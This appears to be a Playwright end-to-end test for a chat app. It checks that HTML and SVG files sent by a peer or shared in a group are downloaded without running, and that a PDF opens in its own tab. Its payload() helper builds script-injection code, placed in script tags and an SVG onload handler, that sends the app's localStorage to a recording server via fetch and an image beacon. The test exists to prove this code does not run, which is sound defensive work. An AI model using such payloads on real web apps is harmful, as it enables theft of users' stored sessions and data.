import { readFileSync } from 'node:fs';
import type { Dialog, Page } from 'playwright-core';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { startStack, type Stack } from './harness';
import { startRecordingServer, type RecordingServer } from './recordingServer';
import { openGroupChat, openSingleChat, shot, signedIn, visible } from './steps';

// A peer's documents never run as the app: Alice (42) sends Bob (7) a page and a drawing, each
// with a script that would say so in a dialog, mark the app's storage and send it to another
// host. Bob downloads and opens both; each is handed to the browser as a download, and nothing
// of them runs. A PDF still opens in a tab of its own, as a PDF.

const ALICE = { userId: 42, markName: '', userNick: 'Alice', userHeadUrl: '', userPk: '' };
const BOB = { userId: 7, markName: '', userNick: 'Bob', userHeadUrl: '', userPk: '' };

let stack: Stack;
let leak: RecordingServer;
beforeEach(async () => {
  stack = await startStack();
  leak = await startRecordingServer();
});
afterEach(async () => {
  await stack?.close();
  await leak?.close();
});

/** What a hostile script would do in the app's origin. */
function payload(tag: string): string {
  return (
    `alert('${tag}');` +
    `localStorage.setItem('pwned', '${tag}');` +
    `fetch('${leak.origin}/${tag}?' + encodeURIComponent(JSON.stringify(localStorage)), { mode: 'no-cors' });` +
    `new Image().src = '${leak.origin}/${tag}-picture';`
  );
}

async function user(phone: string, friend: Record<string, unknown>) {
  const opened = await signedIn(stack, phone);
  await openSingleChat(opened.page, friend);
  await visible(opened.page, 'InputBar').waitFor();
  return opened;
}

async function sendFile(page: Page, name: string, mimeType: string, text: string): Promise<void> {
  if (!(await visible(page, 'ActionPanel').count())) await visible(page, 'ActionButton').click();
  await visible(page, 'ActionItem-file').click();
  const chooser = page.waitForEvent('filechooser');
  await visible(page, 'SelectFileRow').click();
  await (await chooser).setFiles({ name, mimeType, buffer: Buffer.from(text) });
  await expect.poll(() => visible(page, 'SelectFileName').textContent()).toBe(name);
  await visible(page, 'SelectFileSend').click();
}

/** Watches a page and its context for what a running script would show: dialogs and new tabs. */
function watch(page: Page) {
  const seen = { dialogs: [] as string[], tabs: [] as string[] };
  const onDialog = (dialog: Dialog) => {
    seen.dialogs.push(dialog.message());
    void dialog.dismiss();
  };
  page.on('dialog', onDialog);
  page.context().on('page', (tab) => {
    seen.tabs.push(tab.url());
    tab.on('dialog', onDialog);
  });
  return seen;
}

const bubble = (page: Page, name: string) => visible(page, 'FileMessageView').filter({ hasText: name });

describe("a peer's documents", () => {
  it('a page and a drawing with scripts are downloaded and run nothing; a PDF opens in a tab', { timeout: 240000 }, async () => {
    const alice = await user('13800000042', BOB);
    const bob = await user('13800000007', ALICE);
    const b = bob.page;
    const { dialogs, tabs } = watch(b);

    const documents = [
      { name: 'report.html', type: 'text/html', text: `<html><body><h1>Report</h1><script>${payload('html')}</script></body></html>` },
      {
        name: 'pic.svg',
        type: 'image/svg+xml',
        text: `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10" onload="${payload('svgload').replace(/"/g, '&quot;')}"><script>${payload('svg')}</script></svg>`,
      },
    ];
    for (const doc of documents) await sendFile(alice.page, doc.name, doc.type, doc.text);

    for (const doc of documents) {
      const file = bubble(b, doc.name);
      await file.waitFor({ timeout: 20000 });
      await file.click();
      await file.locator('[data-testid="FileDownloaded"]').waitFor({ timeout: 15000 });
      const download = b.waitForEvent('download');
      await file.click();
      const saved = await download;
      expect(saved.suggestedFilename()).toMatch(new RegExp(`\\.${doc.name.split('.').pop()}$`));
      // What the browser saved is the peer's document as it was sent: nothing was shown of it.
      expect(readFileSync(await saved.path(), 'utf8')).toBe(doc.text);
    }
    await shot(b, 'peer-documents-downloaded');

    // Time for any script to act, had one run.
    await b.waitForTimeout(1500);
    expect(dialogs).toEqual([]);
    expect(tabs).toEqual([]);
    expect(leak.hits).toEqual([]);
    expect(await b.evaluate(() => localStorage.getItem('pwned'))).toBeNull();

    // A PDF is passive: it still opens in a tab, as a PDF.
    await sendFile(alice.page, 'plain.pdf', 'application/pdf', '%PDF-1.4\n%%EOF\n');
    const pdf = bubble(b, 'plain.pdf');
    await pdf.waitFor({ timeout: 20000 });
    await pdf.click();
    await pdf.locator('[data-testid="FileDownloaded"]').waitFor({ timeout: 15000 });
    const tab = bob.context.waitForEvent('page');
    await pdf.click();
    const opened = await tab;
    expect(opened.url()).toMatch(/^blob:/);
    const type = await b.evaluate(async (url) => (await fetch(url)).headers.get('content-type'), opened.url());
    expect(type).toBe('application/pdf');
    await opened.close();

    expect(dialogs).toEqual([]);
    expect(alice.problems).toEqual([]);
    expect(bob.problems).toEqual([]);
  });

  it("a page in the group's file list is downloaded and runs nothing", { timeout: 180000 }, async () => {
    const GROUP = 1001;
    const bob = await signedIn(stack, '13800000007');
    const b = bob.page;
    const { dialogs, tabs } = watch(b);
    const text = `<html><body><script>${payload('groupfile')}</script></body></html>`;
    stack.server.control.addGroupFile(GROUP, { userId: 42, fileName: 'invoice.html', text });

    await openGroupChat(b, GROUP);
    await visible(b, 'GroupChatSettings').click();
    await visible(b, 'GroupInfoScreen').waitFor();
    await b.waitForFunction(() =>
      Boolean(
        (
          window as unknown as { __velorin: { store: { getState(): { messaged: { GroupInfo?: { groupUserId?: unknown } } } } } }
        ).__velorin.store.getState().messaged.GroupInfo?.groupUserId,
      ),
    );
    await visible(b, 'GroupFilesTile').click();
    await expect.poll(() => visible(b, 'ClassifyFreeValue').textContent(), { timeout: 15000 }).toBe('1');
    await visible(b, 'ClassifyFree').click();
    await visible(b, 'FileDownload-0').click();
    await expect.poll(() => stack.server.control.httpRequests('/v1/group/receiveGroupFile').length, { timeout: 15000 }).toBe(1);
    await visible(b, 'HeaderBack').last().click();
    await expect.poll(() => visible(b, 'ClassifyDownloadedValue').textContent(), { timeout: 15000 }).toBe('1');
    await visible(b, 'ClassifyDownloaded').click();
    await visible(b, 'FileRow-0').waitFor();
    const download = b.waitForEvent('download');
    await visible(b, 'FileRow-0').click();
    const saved = await download;
    expect(saved.suggestedFilename()).toBe('invoice.html');
    expect(readFileSync(await saved.path(), 'utf8')).toBe(text);

    await b.waitForTimeout(1500);
    expect(dialogs).toEqual([]);
    expect(tabs).toEqual([]);
    expect(leak.hits).toEqual([]);
    expect(await b.evaluate(() => localStorage.getItem('pwned'))).toBeNull();
    expect(bob.problems).toEqual([]);
  });
});
